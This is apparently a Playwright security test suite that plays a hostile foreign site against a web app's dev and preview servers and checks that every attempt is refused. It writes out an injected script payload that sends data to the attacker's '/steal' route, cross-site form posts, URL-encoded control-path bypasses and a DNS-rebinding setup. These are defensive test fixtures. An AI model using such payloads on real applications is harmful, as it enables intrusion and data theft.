import { createServer, type Server } from "node:http";
import type { AddressInfo } from "node:net";
import { adminPassword } from "../../../dev-api/seed.ts";
import { SEED } from "../../../dev-api/seed_ids.ts";
import { chromiumArgs, findChromium } from "../../support/chromium.ts";
import { expect, test } from "../../support/fixtures.ts";
import { runScript, stopAll, type ScriptServer } from "../../support/script_servers.ts";

const SECRET = "foreign-page-test-key";

// rebind.test stands for a name whose address an attacker pointed at this machine.
test.use({
  launchOptions: {
    executablePath: findChromium(),
    args: [...chromiumArgs(), "--host-resolver-rules=MAP rebind.test 127.0.0.1"],
  },
});

const started: ScriptServer[] = [];
test.afterAll(() => stopAll(started));

const run = (command: "start" | "preview") =>
  runScript(command, { controlSecret: SECRET, onStarted: (s) => started.push(s) });

/** A page of another site: it plants through a form post and tries to read the control routes. */
function foreignSite(app: string) {
  const stolen: string[] = [];
  const page = `<!doctype html><title>Cats</title><body><script>
window.attack = {
  post(path, fields) {
    const form = document.createElement("form");
    form.method = "POST";
    form.action = ${JSON.stringify(app)} + path;
    form.target = "victim";
    for (const [k, v] of Object.entries(fields)) {
      const input = document.createElement("input");
      input.name = k;
      input.value = v;
      form.append(input);
    }
    document.body.append(form);
    form.submit();
  },
  read: (path) => fetch(${JSON.stringify(app)} + path).then((r) => r.status, () => "blocked"),
};
</script></body>`;
  const server: Server = createServer((req, res) => {
    if (req.url?.startsWith("/steal")) stolen.push(req.url);
    res.writeHead(200, { "content-type": "text/html; charset=utf-8" }).end(page);
  });
  return {
    stolen,
    async listen() {
      await new Promise<void>((r) => server.listen(0, "127.0.0.1", r));
      return `http://127.0.0.1:${(server.address() as AddressInfo).port}`;
    },
    close: () => {
      server.closeAllConnections();
      return new Promise((r) => server.close(r));
    },
  };
}

for (const command of ["start", "preview"] as const) {
  test.describe(`a foreign page against npm ${command}`, () => {
    // One server start for the whole group: its tests take turns on it, in this worker.
    test.describe.configure({ mode: "default" });
    let running: ScriptServer;
    let site: ReturnType<typeof foreignSite>;
    let foreign: string;

    test.beforeAll(async ({ browser }) => {
      // It may first wait its turn behind another file's npm start.
      test.setTimeout(420_000);
      running = await run(command);
      site = foreignSite(running.app);
      foreign = await site.listen();
      // The dev server builds each module on its first request, which on a loaded machine can
      // take longer than a test's own waits: one whole start here builds them, and waits only
      // as long as that takes.
      const warm = await browser.newPage();
      await warm.goto(`${running.app}/`);
      await expect(warm.getByTestId("app-root")).toBeVisible({ timeout: 150_000 });
      await warm.waitForLoadState("networkidle", { timeout: 150_000 });
      await warm.close();
    });
    test.afterAll(async () => {
      await site?.close();
      // The next file's npm start waits for this one to stop.
      await running?.stop();
    });

    const control = (path: string, init: RequestInit = {}) =>
      fetch(`${running.api}/api/v1/__control/${path}`, {
        ...init,
        headers: { "content-type": "application/json", "x-dev-api-control": SECRET },
      });

    test("can neither plant a page on the app's origin nor reset or read the stand-in", async ({
      browser,
    }) => {
      // Someone asked for a sign-in code: the reset the foreign page tries would void it.
      await fetch(`${running.app}/api/v1/user/login`, {
        method: "POST",
        headers: { "content-type": "application/json" },
        body: JSON.stringify({ email: SEED.parent.email }),
      });
      const context = await browser.newContext();
      const page = await context.newPage();
      await page.goto(`${foreign}/`);
      const statuses: number[] = [];
      context.on("response", (r) => {
        if (r.url().includes("/__control/")) statuses.push(r.status());
      });
      const planted = `<script>localStorage.setItem("planted","1");fetch(${JSON.stringify(foreign)}+"/steal?"+localStorage.length)</script>`;
      const popup = context.waitForEvent("page");
      await page.evaluate(() => window.open("about:blank", "victim"));
      const victim = await popup;
      const posts: [string, Record<string, string>][] = [
        ["/api/v1/__control/fault", { method: "GET", path: "/cats", status: "200", body: planted }],
        ["/api/v1/__control/reset", { a: "1" }],
      ];
      for (const [path, fields] of posts) {
        const answered = victim.waitForEvent("load");
        await page.evaluate(([p, f]) => (window as never as Attack).attack.post(p, f), [
          path,
          fields,
        ] as const);
        await answered;
      }
      expect(statuses).toHaveLength(2);
      for (const status of statuses) expect([403, 404, 415]).toContain(status);

      const shown = await victim.goto(`${running.app}/api/v1/cats`);
      expect(shown?.status()).toBe(404);
      expect(shown?.headers()["content-type"]).toMatch(/^application\/json/);
      const read = await page.evaluate(() =>
        (window as never as Attack).attack.read("/api/v1/__control/mail"),
      );
      expect(read).toBe("blocked");

      // Nothing ran on the app's origin, nothing left for the foreign site, nothing was reset.
      const own = await context.newPage();
      await own.goto(`${running.app}/`);
      expect(await own.evaluate(() => localStorage.getItem("planted"))).toBeNull();
      expect(site.stolen).toEqual([]);
      if (running.controlRoutes) {
        const mail = (await (await control(`mail?to=${SEED.parent.email}`)).json()) as {
          data: unknown[];
        };
        expect(mail.data).toHaveLength(1);
      } else {
        // Production mode has no control routes, even for whoever holds a key.
        expect((await control("mail")).status).toBe(404);
      }
      await context.close();
    });

    test("cannot end sessions, reset or read the stand-in through an escaped control path", async ({
      browser,
    }) => {
      const signIn = await fetch(`${running.app}/api/v1/user/admin/login`, {
        method: "POST",
        headers: { "content-type": "application/json" },
        body: JSON.stringify({ email: SEED.superUser.email, password: adminPassword() }),
      });
      const { access } = (await signIn.json()) as { access: string };
      const context = await browser.newContext();
      const page = await context.newPage();
      await page.goto(`${foreign}/`);
      const statuses: number[] = [];
      context.on("response", (r) => {
        if (/contro/i.test(r.url())) statuses.push(r.status());
      });
      await page.evaluate(async (app) => {
        // What a page may send anywhere without asking: a bare POST and a text body.
        await fetch(`${app}/api/v1/%5F%5Fcontrol/expire-tokens`, {
          method: "POST",
          mode: "no-cors",
        });
        await fetch(`${app}/api/v1/__contro%6C/reset`, {
          method: "POST",
          mode: "no-cors",
          headers: { "content-type": "text/plain" },
          body: "{}",
        });
      }, running.app);
      await expect.poll(() => statuses.length).toBe(2);
      for (const status of statuses) expect(status).toBeGreaterThanOrEqual(400);
      // Nor does a plain request without the key read the mail under another spelling.
      const mail = await fetch(`${running.app}/api/v1/%5F%5Fcontrol/mail`);
      expect(mail.status).toBeGreaterThanOrEqual(400);
      // The console session lives on: neither expired nor reset away.
      const me = await fetch(`${running.app}/api/v1/user/me`, {
        headers: { authorization: `Bearer ${access}` },
      });
      expect(me.status).toBe(200);
      await context.close();
    });

    test("serves its page with the built app's headers, and no request passes a link's code on", async ({
      browser,
    }) => {
      const context = await browser.newContext();
      const page = await context.newPage();
      const refused: string[] = [];
      page.on("console", (m) => {
        if (m.text().includes("Content Security Policy")) refused.push(m.text());
      });
      // What went over the wire (the provisional headers name a referer that is never sent).
      const sent: Promise<string | undefined>[] = [];
      page.on("requestfinished", (r) =>
        sent.push(r.allHeaders().then((h) => h["referer"] && `${r.url()} from ${h["referer"]}`)),
      );
      const res = await page.goto(`${running.app}/activate?code=000000`);
      const headers = res?.headers() ?? {};
      expect(headers["content-security-policy"]).toContain("frame-ancestors 'none'");
      expect(headers["content-security-policy"]).toMatch(/script-src 'self'/);
      expect(headers["x-content-type-options"]).toBe("nosniff");
      expect(headers["referrer-policy"]).toBe("no-referrer");
      // The app starts under its policy (its start-up routing leaves the link's route).
      await page.waitForURL((url) => url.pathname !== "/activate");
      await page.getByTestId("app-root").waitFor();
      await page.waitForLoadState("networkidle");
      expect(refused, refused.join("\n")).toEqual([]);
      // Chromium names the page as the referrer of fonts asked for by inline styles, whatever the
      // policy: the dev server links the font sheets rather than injecting them, and the built
      // page links every sheet. The fonts themselves still load.
      const referers = (await Promise.all(sent)).filter((r) => r?.includes("code="));
      expect(sent.length).toBeGreaterThan(0);
      expect(referers).toEqual([]);
      const fonts = await page.evaluate(() =>
        [...document.fonts].filter((f) => f.status === "loaded").map((f) => f.weight),
      );
      expect(new Set(fonts).size).toBeGreaterThanOrEqual(2);
      await context.close();
    });

    test("answers no page and no data under a name that is not its own", async ({ browser }) => {
      const context = await browser.newContext();
      const page = await context.newPage();
      const port = new URL(running.app).port;
      for (const path of ["/", "/api/v1/faqs"]) {
        const res = await page.goto(`http://rebind.test:${port}${path}`);
        expect(res?.status()).toBeGreaterThanOrEqual(400);
        expect(await page.content()).not.toContain("Quorvel");
      }
      await context.close();
    });
  });
}

interface Attack {
  attack: {
    post(path: string, fields: Record<string, string>): void;
    read(path: string): Promise<number | "blocked">;
  };
}
